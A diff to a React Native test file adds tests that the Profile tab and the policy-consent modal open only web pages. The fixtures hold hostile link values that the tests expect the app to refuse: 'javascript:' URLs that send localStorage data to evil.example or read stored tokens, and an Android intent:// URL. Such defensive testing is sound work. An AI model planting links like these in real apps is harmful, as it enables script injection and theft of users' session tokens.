@@ -1,7 +1,8 @@
 import AsyncStorage from '@react-native-async-storage/async-storage';
 import { act, fireEvent, screen, waitFor } from '@testing-library/react-native';
+import * as WebBrowser from 'expo-web-browser';
 import { http, HttpResponse } from 'msw';
-import { Alert } from 'react-native';
+import { Alert, Linking } from 'react-native';
 
 import { db } from '@dev/backend/database';
 import {
@@ -12,6 +13,7 @@ import {
 } from '@dev/backend/fixtures/ids';
 import { server } from '@dev/backend/server';
 
+import { logger } from '@/core/logging';
 import { signIn, startApp } from '@/data/store/storeTestKit';
 import { focusedRoute } from '@/shell/testing/focusedRoute';
 import { renderPages } from '@/shell/testing/renderPages';
@@ -37,6 +39,24 @@ async function openProfile(...communities: [number, typeof orgB][]) {
 }
 
 const member = () => db().members.find((entry) => entry.id === MEMBER_ID)!;
+const community = () => db().communities.find((entry) => entry.id === COMMUNITY_ID)!;
+
+/** Watches what would leave the app: the system's opener, the in-app browser and warnings. */
+function watchOpenings() {
+  const openURL = jest.spyOn(Linking, 'openURL').mockResolvedValue(true);
+  const warn = jest.spyOn(logger, 'warn').mockImplementation(() => undefined);
+  jest.mocked(WebBrowser.openBrowserAsync).mockClear();
+  return {
+    openURL,
+    browser: jest.mocked(WebBrowser.openBrowserAsync),
+    refused: () =>
+      warn.mock.calls.filter(([, text]) => text === 'A link was not opened: it is no web page'),
+    restore: () => {
+      openURL.mockRestore();
+      warn.mockRestore();
+    },
+  };
+}
 
 describe('the Profile tab', () => {
   it('shows the member and leads back to the intro after signing out of the only community', async () => {
@@ -100,6 +120,18 @@ describe('the Profile tab', () => {
     expect(member().groups).toEqual(['sales']);
     alert.mockRestore();
   });
+
+  it('hands the member’s account page to the system, and never an address of another kind', async () => {
+    const watch = watchOpenings();
+    member().deleteAccountUrl = 'JavaScript:fetch("//evil.example/?"+localStorage.length)';
+    await openProfile([COMMUNITY_ID, owner]);
+    fireEvent.press(await find('profile-delete-account'));
+    expect(watch.openURL).not.toHaveBeenCalled();
+    expect(watch.refused()).toEqual([[{ scheme: 'javascript' }, expect.any(String)]]);
+    watch.restore();
+    // The tabs' animations that are still running have nothing left to draw.
+    screen.unmount();
+  });
 });
 
 describe('the policy consent', () => {
@@ -116,6 +148,41 @@ describe('the policy consent', () => {
     });
     await waitFor(() => expect(screen.queryByTestId('consent-modal')).toBeNull(), LONG);
     expect(member().consent).toEqual({ termsOfUse: true, privacyPolicy: true });
+  });
+
+  it('opens its documents and the account page only when they are web pages', async () => {
+    const watch = watchOpenings();
+    member().consent = { termsOfUse: false, privacyPolicy: false };
+    member().deleteAccountUrl = 'intent://delete#Intent;scheme=velastrum;end';
+    community().legal = {
+      documents: {
+        termsOfUse: {
+          url: 'javascript:alert(localStorage["persist.default.tokens"])',
+          updatedAt: 1,
+        },
+        privacyPolicy: { url: 'https://crew.northwind.test/privacy', updatedAt: 1 },
+      },
+    };
+    const { store } = await startApp();
+    store.dispatch(signIn(COMMUNITY_ID, owner));
+    renderPages(store);
+    fireEvent.press(await find('consent-terms'));
+    fireEvent.press(screen.getByTestId('consent-delete-account'));
+    expect(watch.browser).not.toHaveBeenCalled();
+    expect(watch.openURL).not.toHaveBeenCalled();
+    expect(watch.refused().map(([fields]) => fields)).toEqual([
+      { scheme: 'javascript' },
+      { scheme: 'intent' },
+    ]);
+    fireEvent.press(screen.getByTestId('consent-policy'));
+    expect(watch.browser).toHaveBeenCalledWith(
+      'https://crew.northwind.test/privacy',
+      expect.objectContaining({ showTitle: true }),
+    );
+    // The document is published all the same: the modal stays until the member agrees.
+    expect(screen.getByTestId('consent-modal')).toBeTruthy();
+    watch.restore();
+    screen.unmount();
   });
 
   it('never shows for a community without documents', async () => {
